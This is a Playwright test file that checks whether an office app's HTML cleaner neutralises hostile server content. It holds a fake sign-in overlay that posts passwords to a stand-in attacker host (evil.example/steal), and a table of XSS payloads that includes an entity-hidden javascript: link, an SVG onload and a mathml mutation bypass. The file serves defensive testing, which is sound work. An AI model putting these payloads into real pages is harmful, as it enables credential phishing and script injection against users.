// Hostile server HTML on the notice detail and the job duties: a sign-in box that posts a typed
// password to another host, a <style> that hides the title bar, a fixed full-screen cover, a
// foreign picture, script links. Nothing of it may act. Then the cleaner's allow-list as a table
// of hostile snippets, run through the real cleaner in the browser.
import type { BrowserContext, Page, Request } from '@playwright/test'
import { assert, assertEqual, requestWatch, waitForPage, type FlowContext } from './lib'
import { test } from './fixtures'

/**
 * The two server paths whose answers the tests replace, through server.fault, with HTML of their
 * own.
 */
const NOTICE_DETAIL = '/plugin/notice/admin_public/notice_detail'
const DUTIES = '/plugin/personnel/api_employee/getRoleDescribles'
/**
 * FOREIGN may be asked for its picture and for nothing else, while OUTSIDE is an ordinary link
 * that must still open. Both hosts are spelled out again in the route pattern of
 * watchForeignHosts, so a changed name has to change there too.
 */
const FOREIGN = 'https://evil.example'
const OUTSIDE = 'https://docs.example/handbook'

/** a small PNG the foreign host answers with */
const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR4nGP4z8DwHwAFAAH/iZk9HQAAAABJRU5ErkJggg==', 'base64')

/**
 * Each piece has its check in nothingActs. The values of __hit differ, so a failure tells what
 * ran: 1 for the picture's onerror, 2 for its onload, 3 for the script link. The picture is
 * declared 2000 by 3000 and absolute, so it would spill out of the content if its size and
 * position were obeyed.
 */
const PHISHING = `
<p class="lead">请各位同事及时阅读本公告。</p>
<style>.pm-titlebar{display:none !important}section.pm-page{background:#c00 !important}</style>
<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff" class="van-overlay">
  <h2>登录已过期，请重新登录</h2>
  <form action="${FOREIGN}/steal" method="post">
    <input name="account" placeholder="账号">
    <input type="password" name="password" placeholder="密码">
    <button type="submit">登录</button>
  </form>
</div>
<img src="${FOREIGN}/pixel.png" onerror="window.__hit = 1" onload="window.__hit = 2" width="2000" height="3000" style="position:absolute;top:0;left:0">
<a href="javascript:window.__hit = 3">点此查看详情</a>
<a href="${OUTSIDE}" target="_self">员工手册</a>
<iframe src="${FOREIGN}/frame"></iframe>
<base href="${FOREIGN}/">
`

/** Everything that reaches the foreign hosts, answered here so that no flow leaves the machine. */
async function watchForeignHosts(context: BrowserContext): Promise<Request[]> {
  // The array is returned while still empty and fills as requests arrive, so callers must read it
  // late. The route belongs to the context, so it also covers the tab that the outside link opens.
  const seen: Request[] = []
  await context.route(/^https:\/\/(evil|docs)\.example\//, (route) => {
    seen.push(route.request())
    // The picture gets a real PNG so that it loads, and an onload handler left in place would
    // really fire.
    const isPicture = route.request().url().endsWith('.png')
    return route.fulfill(isPicture ? { contentType: 'image/png', body: PNG } : { contentType: 'text/html', body: '<h1>outside</h1>' })
  })
  return seen
}

/**
 * Pages beneath the top one stay in the document with pm-hidden, so a bare selector could match a
 * covered page. With an empty selector this gives the top page's section itself.
 */
const onTop = (page: Page, selector: string) => page.locator(`section.pm-page:not(.pm-hidden) ${selector}`)

/**
 * Waits for the office tab before looking for the tile, because onTop follows whichever page is on
 * top at that moment.
 */
async function officeTile(page: Page, name: string, target: string) {
  await page.locator('.pm-tabbar .pm-tab', { hasText: '办公' }).click()
  await waitForPage(page, 'pages/Login/bangong')
  await onTop(page, '').getByText(name, { exact: true }).click()
  await waitForPage(page, target)
}

async function openNoticeDetail(ctx: FlowContext) {
  const { page } = ctx
  await officeTile(page, '系统公告', 'pages/Login/notice/notice-list')
  await onTop(page, '.notice-row').first().click()
  await waitForPage(page, 'pages/Login/notice/notice-detail')
}

async function openDuties(page: Page) {
  await page.locator('.pm-tabbar .pm-tab', { hasText: '我的' }).click()
  await waitForPage(page, 'pages/Login/wode')
  await onTop(page, '.entry').filter({ hasText: '岗位职责' }).click()
  await waitForPage(page, 'pages/Login/view/responsibility')
}

/** What the hostile HTML left in the page on top, and whether the app still looks like itself. */
function inspect(page: Page, box: string) {
  // The callback runs in the browser and cannot see this module's variables, so the box selector
  // goes in as an argument and only plain data comes back.
  return page.evaluate((selector) => {
    const section = [...document.querySelectorAll<HTMLElement>('section.pm-page')].find((s) => !s.classList.contains('pm-hidden'))!
    const content = section.querySelector<HTMLElement>(selector)!
    const bar = section.querySelector<HTMLElement>('.pm-titlebar')
    const barBox = bar?.getBoundingClientRect()
    // Asks the browser which element is painted at the middle of the title bar. A cover lying over
    // it would be returned instead, which a look at the bar's own style would miss.
    const atBar = barBox ? document.elementFromPoint(barBox.left + barBox.width / 2, barBox.top + barBox.height / 2) : null
    // Reads the computed position, so a box counts whether its position came from an inline style,
    // a class or a style sheet.
    const positioned = [...content.querySelectorAll<HTMLElement>('*')].filter((el) => ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(el).position))
    const contentBox = content.getBoundingClientRect()
    const pictures = [...content.querySelectorAll('img')].map((img) => {
      const r = img.getBoundingClientRect()
      // One pixel of slack on each side allows for fractional layout widths. The src is read as an
      // attribute, so it is the text in the markup and not a resolved address.
      return { src: img.getAttribute('src'), referrer: img.getAttribute('referrerpolicy'), handlers: [...img.attributes].filter((a) => a.name.startsWith('on')).length, inside: r.left >= contentBox.left - 1 && r.right <= contentBox.right + 1 }
    })
    return {
      text: content.innerText,
      html: content.innerHTML,
      controls: content.querySelectorAll('form, input, button, select, textarea, iframe, frame, object, embed, base').length + document.querySelectorAll('base').length,
      styleTags: content.querySelectorAll('style').length,
      styled: content.querySelectorAll('[style], [class], [id]').length,
      positioned: positioned.length,
      barShown: !!bar && getComputedStyle(bar).display !== 'none' && !!atBar && bar.contains(atBar),
      background: getComputedStyle(section).backgroundColor,
      pictures,
      hit: (window as unknown as { __hit?: number }).__hit,
      base: document.baseURI,
    }
  }, box)
}

/**
 * Works in three stages: what the page looks like untouched, what the two links do when tapped,
 * and what the foreign hosts were asked for in all. The box must already hold the rendered HTML
 * when this is called, since the first look does not wait.
 */
async function nothingActs(ctx: FlowContext, box: string, foreign: Request[]) {
  const { page, context } = ctx
  const found = await inspect(page, box)
  assert(found.text.includes('请各位同事及时阅读本公告'), `the notice text is shown, got ${found.text}`)
  assert(found.text.includes('登录已过期，请重新登录'), 'plain text of the cover stays as text')
  // The cover's heading contains 登录 and may stay as text, so it is taken out before the search.
  // What is left must not end in the button's 登录 nor hold either placeholder.
  assert(!/登录\s*$|账号|密码/.test(found.text.replace('登录已过期，请重新登录', '')), `nothing of the sign-in box is left, got ${found.text}`)
  assertEqual(found.controls, 0, 'forms, inputs, buttons, frames and <base> in the page')
  assertEqual(found.styleTags, 0, '<style> in the content')
  assertEqual(found.styled, 0, 'style, class or id attributes in the content')
  assertEqual(found.positioned, 0, 'fixed or absolute boxes in the content')
  assert(found.barShown, 'the title bar is shown and nothing covers it')
  // rgb(204, 0, 0) is how the browser reports the #c00 that the hostile style sheet sets on the
  // page.
  assert(found.background !== 'rgb(204, 0, 0)', `the page keeps its own background, got ${found.background}`)
  assert(!found.base.startsWith(FOREIGN), `the page keeps its own base address, got ${found.base}`)
  assertEqual(found.pictures.length, 1, 'the foreign picture is shown')
  const [picture] = found.pictures
  // Checks that the picture kept its address, asks for no referrer, has no on... attribute and
  // lies within the width of the content.
  assertEqual([picture.src, picture.referrer, picture.handlers, picture.inside], [`${FOREIGN}/pixel.png`, 'no-referrer', 0, true], 'the foreign picture')
  assert(!/javascript:/i.test(found.html), `no script link is left: ${found.html}`)

  // the script link does nothing; the outside link opens outside the app, not in it
  const requests = requestWatch(page)
  // The watch is set up before the tap so that it sees any request the tap causes; settled() then
  // gives a script time to act before the next step.
  await onTop(page, `${box} a`).filter({ hasText: '点此查看详情' }).click()
  await requests.settled()
  // The wait starts before the tap and is awaited after it; started later, it could miss a tab
  // that opens quickly.
  const opened = context.waitForEvent('page')
  await onTop(page, `${box} a`).filter({ hasText: '员工手册' }).click()
  const outside = await opened
  await outside.waitForLoadState()
  assertEqual(outside.url(), OUTSIDE, 'the link opened outside the app')
  await outside.close()
  // Looks again after both taps, because the handlers and the script link would set __hit later
  // than the first look.
  assertEqual((await inspect(page, box)).hit, undefined, 'nothing of the HTML ran')

  // the foreign host only ever got the picture (and the opened link), with no referrer and no post
  const asked = foreign.map((r) => `${r.method()} ${r.url()}`)
  // Method and address are compared together, so a POST to the foreign host fails here, as does
  // any other path on it. An empty list passes this check.
  assert(asked.every((a) => a === `GET ${FOREIGN}/pixel.png` || a === `GET ${OUTSIDE}`), `foreign requests: ${asked.join(', ')}`)
  const pixel = foreign.find((r) => r.url().endsWith('/pixel.png'))
  // Playwright gives header names in lower case, and a header that was not sent reads as
  // undefined.
  if (pixel) assertEqual((await pixel.allHeaders()).referer, undefined, 'referrer sent with the foreign picture')
}

test('hostileNoticeHtmlDoesNothing', async ({ ctx }) => {
  const foreign = await watchForeignHosts(ctx.context)
  // The answer is set before the app opens, so the first load of the detail already gets the
  // hostile content.
  await ctx.server.fault({ path: NOTICE_DETAIL, code: 200, data: { id: 1, title: '年度公告', create_name: '行政', create_time: '2024-09-01 10:00', content: PHISHING, img_url: '' } })
  await ctx.signIn('wangfang')
  await ctx.openApp()
  await openNoticeDetail(ctx)
  // The harmless lead paragraph is a p, so its arrival shows that the content has been rendered
  // and can be inspected.
  await onTop(ctx.page, '.notice-detail__content p').first().waitFor()
  await nothingActs(ctx, '.notice-detail__content', foreign)
  // After both links were tapped, the app must still be on the page it was on.
  await waitForPage(ctx.page, 'pages/Login/notice/notice-detail')
})

test('hostileJobDutiesDoNothing', async ({ ctx }) => {
  const foreign = await watchForeignHosts(ctx.context)
  // Here the HTML is the whole data value, not a content field inside an object as on the notice,
  // so the same text reaches the screen by a second route.
  await ctx.server.fault({ path: DUTIES, code: 200, data: PHISHING })
  await ctx.signIn('wangfang')
  await ctx.openApp()
  await openDuties(ctx.page)
  await onTop(ctx.page, '.duty-html p').first().waitFor()
  await nothingActs(ctx, '.duty-html', foreign)
  await waitForPage(ctx.page, 'pages/Login/view/responsibility')
})

/** [name, snippet, what must be gone, what must stay] */
const SNIPPETS: [string, string, RegExp | null, RegExp | null][] = [
  ['script element', '<script>window.__hit=1</script>正文', /<script|__hit/i, /正文/],
  ['event handlers', '<p onclick="window.__hit=1" onmouseover="window.__hit=1">正文</p>', /\son\w+=/i, /<p>正文<\/p>/],
  ['picture with onerror', '<img src="x" onerror="window.__hit=1">', /onerror/i, /<img /],
  ['script link', '<a href="javascript:window.__hit=1">链接</a>', /javascript:|href=/i, /链接/],
  ['entity-hidden script link', '<a href="jav&#x09;ascript:window.__hit=1">链接</a>', /javascript:|href=/i, /链接/],
  ['data picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9ImFsZXJ0KDEpIi8+">', /<img/i, null],
  ['picture srcset', `<img src="${FOREIGN}/a.png" srcset="javascript:alert(1) 1x">`, /srcset/i, /<img /],
  ['svg', '<svg onload="window.__hit=1"><circle r="9"/></svg>', /<svg|onload/i, null],
  ['style element', '<style>body{display:none}</style>正文', /<style|display/i, /正文/],
  ['style attribute', '<p style="position:fixed;inset:0">正文</p>', /style=/i, /<p>正文<\/p>/],
  ['class of the kit', '<div class="van-overlay">正文</div>', /class=/i, /正文/],
  ["the editor's alignment alone", '<p class="ql-align-center van-overlay ql-align-centerx">居中</p><p class="ql-align-right">右</p>', /van-overlay|centerx/i, /<p class="ql-align-center">居中<\/p><p class="ql-align-right">右<\/p>/],
  ['clobbering id and name', '<img src="/a.png" id="getElementById" name="cookie">', /\sid=|\sname=/i, /<img /],
  ['data attribute', '<p data-v-7ba5bd90="">正文</p>', /data-/i, /正文/],
  ['form with a password', `<form action="${FOREIGN}/steal"><input type="password" name="p"><button>登录</button></form>`, /<form|<input|<button|登录/i, null],
  ['controls', '<select><option>甲</option></select><textarea>乙</textarea><input type="image" src="/a.png">', /<select|<option|<textarea|<input|甲|乙/i, null],
  ['frames', `<iframe src="${FOREIGN}"></iframe><frameset><frame src="${FOREIGN}"></frameset>`, /<iframe|<frame/i, null],
  ['plugins', `<object data="${FOREIGN}/x.swf"></object><embed src="${FOREIGN}/x.swf">`, /<object|<embed/i, null],
  ['base address', `<base href="${FOREIGN}/">`, /<base/i, null],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=${FOREIGN}">`, /<meta/i, null],
  ['style sheet link', `<link rel="stylesheet" href="${FOREIGN}/x.css">`, /<link/i, null],
  ['media', `<video src="${FOREIGN}/v.mp4" autoplay></video><audio src="${FOREIGN}/a.mp3" autoplay></audio>`, /<video|<audio/i, null],
  ['link opens outside', `<a href="${OUTSIDE}" target="_self" ping="${FOREIGN}/ping">手册</a>`, /_self|ping/i, /href="https:\/\/docs\.example\/handbook" target="_blank" rel="noopener noreferrer"/],
  ['relative link and picture on the API host', '<a href="/plugin/x">甲</a><img src="/upload/a.png">', /href="\/|src="\//, /href="https?:\/\/[^"/]+\/plugin\/x".*src="https?:\/\/[^"/]+\/upload\/a\.png"/],
  ['formatting kept', '<h3>标题</h3><p><strong>粗</strong><em>斜</em><u>线</u></p><blockquote>引</blockquote>', null, /<h3>标题<\/h3><p><strong>粗<\/strong><em>斜<\/em><u>线<\/u><\/p><blockquote>引<\/blockquote>/],
  ['lists kept', '<ul><li>一</li></ul><ol><li>二</li></ol>', null, /<ul><li>一<\/li><\/ul><ol><li>二<\/li><\/ol>/],
  ['mathml mutation', '<math><mtext><table><mglyph><style><img src=x onerror=window.__hit=1></style></mglyph></table></mtext></math>', /onerror|<math|<style/i, null],
  ['tables kept', '<table><tbody><tr><th>甲</th><td colspan="2">乙</td></tr></tbody></table>', null, /<table><tbody><tr><th>甲<\/th><td colspan="2">乙<\/td><\/tr><\/tbody><\/table>/],
]

// Sends all snippets through one notice, so the table is checked against a single page load. Box
// case-4, for example, holds the link whose scheme is broken up by an encoded tab; its pattern
// demands that the href is gone, while the link text must stay.
test('cleanerAllowListOnHostileSnippets', async ({ ctx }) => {
  const { page } = ctx
  await watchForeignHosts(ctx.context)
  // every snippet in a box of its own, named by its title (a kept attribute)
  const content = SNIPPETS.map(([, html], i) => `<div title="case-${i}">${html}</div>`).join('')
  await ctx.server.fault({ path: NOTICE_DETAIL, code: 200, data: { id: 1, title: '清洗表', create_name: '', create_time: '', content, img_url: '' } })
  await ctx.signIn('wangfang')
  await ctx.openApp()
  // Set up before the detail opens, so the requests made by the snippets' pictures are counted.
  const requests = requestWatch(page)
  await openNoticeDetail(ctx)
  // Being in the document is enough here; whether the box can be seen does not matter to the
  // comparison.
  await onTop(page, '.notice-detail__content [title="case-0"]').waitFor({ state: 'attached' })
  // Maps each box title to its markup as the browser writes it out. The patterns are matched
  // against this form, not against the string the server sent.
  const cleaned = await page.evaluate(() => {
    const section = [...document.querySelectorAll<HTMLElement>('section.pm-page')].find((s) => !s.classList.contains('pm-hidden'))!
    return Object.fromEntries([...section.querySelectorAll<HTMLElement>('.notice-detail__content [title^="case-"]')].map((d) => [d.title, d.innerHTML]))
  })
  // Problems are gathered and reported together, so one run shows each rule that broke instead of
  // just the first.
  const wrong: string[] = []
  SNIPPETS.forEach(([name, , gone, kept], i) => {
    const html = cleaned[`case-${i}`]
    // A snippet that was removed entirely leaves an empty string, which is a valid result.
    // undefined means that the box itself was lost, for instance when a snippet swallowed the
    // markup after it.
    if (html === undefined) return wrong.push(`${name}: its box is missing`)
    // A null pattern skips its half of the check: the svg row has nothing that must stay, and the
    // row of kept formatting has nothing that must go.
    if (gone && gone.test(html)) wrong.push(`${name}: kept ${gone} in ${html}`)
    if (kept && !kept.test(html)) wrong.push(`${name}: lost ${kept} from ${html}`)
  })
  assert(!wrong.length, `cleaner:\n${wrong.join('\n')}`)
  // the snippets' pictures loaded or failed, and their handlers (had any been kept) have run
  await requests.settled()
  assertEqual(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit), undefined, 'nothing of the snippets ran')
})
